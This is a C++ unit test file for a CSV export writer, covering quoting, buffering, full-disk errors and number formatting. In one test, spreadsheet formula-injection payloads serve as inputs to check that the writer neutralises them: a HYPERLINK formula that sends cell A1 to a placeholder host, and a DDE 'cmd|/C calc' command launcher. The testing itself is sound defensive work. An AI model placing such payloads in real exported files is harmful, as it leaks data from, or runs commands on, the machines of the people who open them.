// The CSV writer's bytes (quoting, separators, line ends, buffering, write failures)
// and the number texts of every layout.

#include "core/exports/csv_writer.hpp"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <cmath>
#include <limits>

#include "platform/error.hpp"
#include "support/export_fixture.hpp"
#include "support/temp_folder.hpp"

namespace velmora::exports {
namespace {

using velmora::testing::read_file;
using velmora::testing::TempFolder;

// The bytes `write` produces through a writer on a fresh file.
template <typename F>
std::string written(F&& write) {
    // The folder is new for each call, so O_EXCL never meets an older file, and the bytes are read
    // before the folder goes out of scope.
    TempFolder folder;
    const auto path = folder / "out.csv";
    const int fd = ::open(path.c_str(), O_WRONLY | O_CREAT | O_EXCL, 0644);
    {
        // The inner block ends the writer before the descriptor is closed. The callers do not
        // flush, so what is still buffered has to reach the file at that point.
        CsvWriter writer(fd);
        write(writer);
    }
    ::close(fd);
    return read_file(path);
}

TEST(CsvWriter, QuotesOnlyCommasQuotesAndLineBreaks) {
    struct Case {
        std::string cell;
        std::string bytes;
    };
    // An inner quote is doubled: 27" becomes "27"". Semicolons, tabs and outer spaces need no
    // quotes. A lone carriage return gets both treatments, the apostrophe first and then the
    // quotes, while a line feed is only quoted.
    const Case cases[] = {
        {"plain", "plain\n"},
        {"", "\n"},
        {"GTIN, UPC, EAN, or ISBN", "\"GTIN, UPC, EAN, or ISBN\"\n"},
        {"27\" ekran", "\"27\"\" ekran\"\n"},
        {"\r", "\"'\r\"\n"},
        {"\n", "\"\n\"\n"},
        {"satır 1\nsatır 2", "\"satır 1\nsatır 2\"\n"},
        {"a;b\tc", "a;b\tc\n"},
        {"  boşluklu  ", "  boşluklu  \n"},
        {"Çağrı Şık İğne", "Çağrı Şık İğne\n"},
        {"=1+1", "'=1+1\n"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(written([&](CsvWriter& w) { w.write_record({c.cell}); }), c.bytes) << c.cell;
    }
}

TEST(CsvWriter, TextCellsAreNeverFormulasOrNulBytesAndNumbersStayNumbers) {
    struct Case {
        std::string cell;
        std::string bytes;
    };
    // NUL bytes are removed before the first character is judged, so NUL followed by =1 still gets
    // its apostrophe. A space or an apostrophe in front leaves the cell as it is. Cells with NUL
    // bytes need an explicit length, or the literal would end at the first one.
    const Case cases[] = {
        {"=HYPERLINK(\"http://x/\"&A1,\"x\")", "\"'=HYPERLINK(\"\"http://x/\"\"&A1,\"\"x\"\")\"\n"},
        {"+1+cmd|/C calc!A0", "'+1+cmd|/C calc!A0\n"},
        {"-2+3", "'-2+3\n"},
        {"@SUM(A1)", "'@SUM(A1)\n"},
        {"\tx", "'\tx\n"},
        {"\rx", "\"'\rx\"\n"},
        {"a=b", "a=b\n"},
        {" =1", " =1\n"},
        {"'=1", "'=1\n"},
        {std::string("a\0b\0", 4), "ab\n"},
        {std::string("\0=1", 3), "'=1\n"},
        {std::string(1, '\0'), "\n"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(written([&](CsvWriter& w) { w.write_record({c.cell}); }), c.bytes) << c.cell;
    }
    // The type of the cell decides, not its text: a NumberText of -5 is written bare, while the
    // string "-5" gets an apostrophe.
    const NumberText minus = integer_text(-5), fraction = real_text(-0.25);
    EXPECT_EQ(written([&](CsvWriter& w) { w.write_record({minus, fraction, "-5"}); }), "-5,-0.25,'-5\n");
}

TEST(CsvWriter, RecordsAreCommaSeparatedAndEndInALineFeed) {
    // An empty last cell shows as a trailing comma, and records may differ in length.
    EXPECT_EQ(written([](CsvWriter& w) {
                  w.write_record({"a", "b,c", ""});
                  w.write_record({"d"});
              }),
              "a,\"b,c\",\nd\n");
    // A record of 28 empty cells needs 27 separators and must not collapse into an empty line.
    const std::vector<std::string_view> empty(28);
    EXPECT_EQ(written([&](CsvWriter& w) { w.write_record(empty); }), std::string(27, ',') + "\n");
}

TEST(CsvWriter, CellsLargerThanTheBufferArriveWhole) {
    // Three full buffers and 17 bytes more, so the cell cannot fit at once and does not end on a
    // buffer boundary.
    const std::string big(3 * CsvWriter::kBufferSize + 17, 'x');
    // Leaves three bytes free. The comma takes one, so the big cell begins with two bytes of room
    // and crosses the boundary at once.
    const std::string small(CsvWriter::kBufferSize - 3, 'y');
    EXPECT_EQ(written([&](CsvWriter& w) {
                  w.write_record({small, big});
                  w.write_record({small});
              }),
              small + "," + big + "\n" + small + "\n");
}

TEST(CsvWriter, AFullDiskIsSaidInTurkishWithTheSystemsWords) {
    // On Linux this device opens normally but fails each write with "no space left", which gives a
    // full disk without filling one.
    const int fd = ::open("/dev/full", O_WRONLY);
    ASSERT_GE(fd, 0);
    {
        CsvWriter writer(fd);
        writer.write_record({"small"});  // still in the buffer
        // flush answers the failure as a value, whereas write_record below throws it.
        const auto failure = writer.flush();
        ASSERT_TRUE(failure);
        EXPECT_TRUE(failure->disk_full);
        EXPECT_EQ(failure->text, "No space left on device");
        // Twice the buffer cannot be held back, so write_record itself has to write and meet the
        // error.
        const std::string big(2 * CsvWriter::kBufferSize, 'x');
        try {
            writer.write_record({big});
            ADD_FAILURE() << "no error";
        } catch (const Error& e) {
            EXPECT_STREQ(e.what(),
                         "Diskte yer kalmadı; CSV dosyası kaydedilemedi. Ayrıntı: No space left on device");
        }
    }
    ::close(fd);
}

TEST(NumberTexts, ShortestPlainDecimals) {
    struct Case {
        double value;
        const char* text;
    };
    // The text is the shortest that reads back as the same double, without an exponent: 1.5e-7 is
    // spelled out as 0.00000015 and 1e21 as a one with 21 zeros. Whole values lose their fraction.
    const Case cases[] = {
        {100.0, "100"},
        {20.0, "20"},
        {19.9, "19.9"},
        {249.0, "249"},
        {0.1, "0.1"},
        {0.1 + 0.2, "0.30000000000000004"},
        {1234567.5, "1234567.5"},
        {1.5e-7, "0.00000015"},
        {1e21, "1000000000000000000000"},
        {-12.5, "-12.5"},
        {0.0, "0"},
        {std::numeric_limits<double>::infinity(), "inf"},
        {-std::numeric_limits<double>::infinity(), "-inf"},
    };
    for (const auto& c : cases) EXPECT_EQ(real_text(c.value).view(), c.text) << c.text;
    // The largest double is about 1.8e308, which takes 309 digits in plain notation; the text
    // buffer has to hold them all.
    EXPECT_EQ(real_text(std::numeric_limits<double>::max()).view().size(), 309u);
    // The smallest positive double must not fall back to an exponent or to "0". Six characters are
    // "0." and four zeros.
    EXPECT_EQ(real_text(std::numeric_limits<double>::denorm_min()).view().substr(0, 6), "0.0000");

    EXPECT_EQ(integer_text(0).view(), "0");
    EXPECT_EQ(integer_text(-42).view(), "-42");
    // This value has no positive counterpart in 64 bits, so printing it by negating first would
    // overflow.
    EXPECT_EQ(integer_text(std::numeric_limits<std::int64_t>::min()).view(), "-9223372036854775808");
}

}  // namespace
}  // namespace velmora::exports
